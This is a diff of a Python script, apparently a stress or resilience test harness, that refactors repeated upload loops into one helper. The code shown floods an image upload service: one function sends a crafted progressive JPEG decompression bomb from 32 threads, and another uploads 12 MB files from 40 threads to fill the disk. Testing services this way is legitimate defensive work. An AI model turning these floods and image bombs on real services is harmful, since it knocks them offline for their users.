@@ -174,6 +174,20 @@ def trickle(stop):
     return [threading.Thread(target=one) for _ in range(16)]
 
 
+def asking(stop, photo, clients, timeout=10):
+    """Clients each asking with the photo, one ask after another."""
+    def one():
+        while not stop.is_set():
+            try:
+                sock = connect(ATTACKER, timeout=timeout)
+                sock.sendall(multipart(attacker_key, os.urandom(16).hex(), photo))
+                read_status(sock)
+                sock.close()
+            except OSError:
+                time.sleep(0.05)
+    return [threading.Thread(target=one) for _ in range(clients)]
+
+
 def bombs(stop):
     """Asks with a progressive JPEG of a few hundred bytes claiming 10000 x 10000."""
     def segment(marker, body):
@@ -182,33 +196,13 @@ def bombs(stop):
     huffman = bytes([0, 1]) + bytes(15) + bytes(1)
     bomb = (b"\xff\xd8" + segment(0xDB, bytes(1) + bytes([1] * 64)) + segment(0xC2, frame) +
             segment(0xC4, huffman) + segment(0xDA, bytes([3, 1, 0, 2, 0, 3, 0, 0, 0, 0])) + bytes(200) + b"\xff\xd9")
-
-    def one():
-        while not stop.is_set():
-            try:
-                sock = connect(ATTACKER)
-                sock.sendall(multipart(attacker_key, os.urandom(16).hex(), bomb))
-                read_status(sock)
-                sock.close()
-            except OSError:
-                time.sleep(0.05)
-    return [threading.Thread(target=one) for _ in range(32)]
+    return asking(stop, bomb, 32)
 
 
 def fill_disk(stop):
     """Uploads of 12 MB as fast as they go, each in a new session."""
     photo = b"\xff\xd8" + os.urandom(12 * 1024 * 1024 - 4096) + b"\xff\xd9"
-
-    def one():
-        while not stop.is_set():
-            try:
-                sock = connect(ATTACKER, timeout=30)
-                sock.sendall(multipart(attacker_key, os.urandom(16).hex(), photo))
-                read_status(sock)
-                sock.close()
-            except OSError:
-                time.sleep(0.05)
-    return [threading.Thread(target=one) for _ in range(40)]
+    return asking(stop, photo, 40, timeout=30)
 
 
 def slots(stop):
